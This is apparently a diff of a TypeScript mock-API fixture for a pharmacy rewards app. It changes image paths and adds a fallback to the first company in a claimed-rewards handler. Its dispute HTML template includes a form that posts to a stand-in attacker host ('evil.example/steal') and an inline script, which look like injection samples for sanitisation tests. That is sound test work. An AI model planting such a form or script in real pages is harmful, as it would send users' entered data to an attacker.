@@ -13,7 +13,7 @@ const NO_REWARDS = 8;
 const UNREGISTERED = 9;
 
 const reward = (over: Record<string, unknown>) => ({
-  ProductName: 'Azicor 500 Tab', RewardAmountEarned: 12.5, SchemeLogo: 'images/schemes/broken.png', IsShowOrderNumber: true, OrderNumber: 'ORD-2456',
+  ProductName: 'Azicor 500 Tab', RewardAmountEarned: 12.5, SchemeLogo: '/images/partners/partner-1.svg', IsShowOrderNumber: true, OrderNumber: 'ORD-2456',
   RetailerId: 9001, ProductId: 31, SchemeId: 41, OrderId: 2456, OrderDetailId: 51, ...over,
 });
 
@@ -74,7 +74,7 @@ export const DISPUTE_TEMPLATE = `<form action="https://evil.example/steal"><div 
   <label for="txtInvoiceDate">Invoice Date</label><input id="txtInvoiceDate" type="date" onchange="checkDateSelected()">
   <label for="txtInvoiceNumber">Invoice Number</label><input id="txtInvoiceNumber" type="text">
   <label for="txtActualReceivedQty">Received Quantity</label><input id="txtActualReceivedQty" type="number">
-  <img id="uploadInvoiceImage" src="images/uploadInvoice.PNG" onclick="uploadInvoiceImage()" alt="Invoice">
+  <img id="uploadInvoiceImage" src="/images/dispute/upload-invoice.svg" onclick="uploadInvoiceImage()" alt="Invoice">
   <button type="button" id="uploadImageCamera" onclick="uploadInvoiceImage()">Photo</button>
   <button type="button" id="uploadInvoice" onclick="uploadInvoice()">PDF</button>
   <script>window.kvDisputeRan = true</script>
@@ -97,8 +97,10 @@ export default defineActions({
     GetClaimedRewardDetails: ({ query }) => {
       const id = Number(query.get('CompanyId'));
       if (!query.get('fromdate') || !query.get('todate')) return answer({ status: 400, body: 'Dates required' });
-      if (!COMPANIES.some((c) => c.CompanyId === id) || id === NO_REWARDS) return answer({ status: 404, body: 'Record Not Found' });
-      return rewardsOf(id);
+      if (id === NO_REWARDS) return answer({ status: 404, body: 'Record Not Found' });
+      // My Rewards opened from the menu names no company (or one the retailer has not): the
+      // rewards of the first company.
+      return rewardsOf(COMPANIES.some((c) => c.CompanyId === id) ? id : COMPANIES[0].CompanyId);
     },
     SaveRedeemClaimedRewardsNew: ({ query, state }) => {
       const id = Number(query.get('CompanyId'));
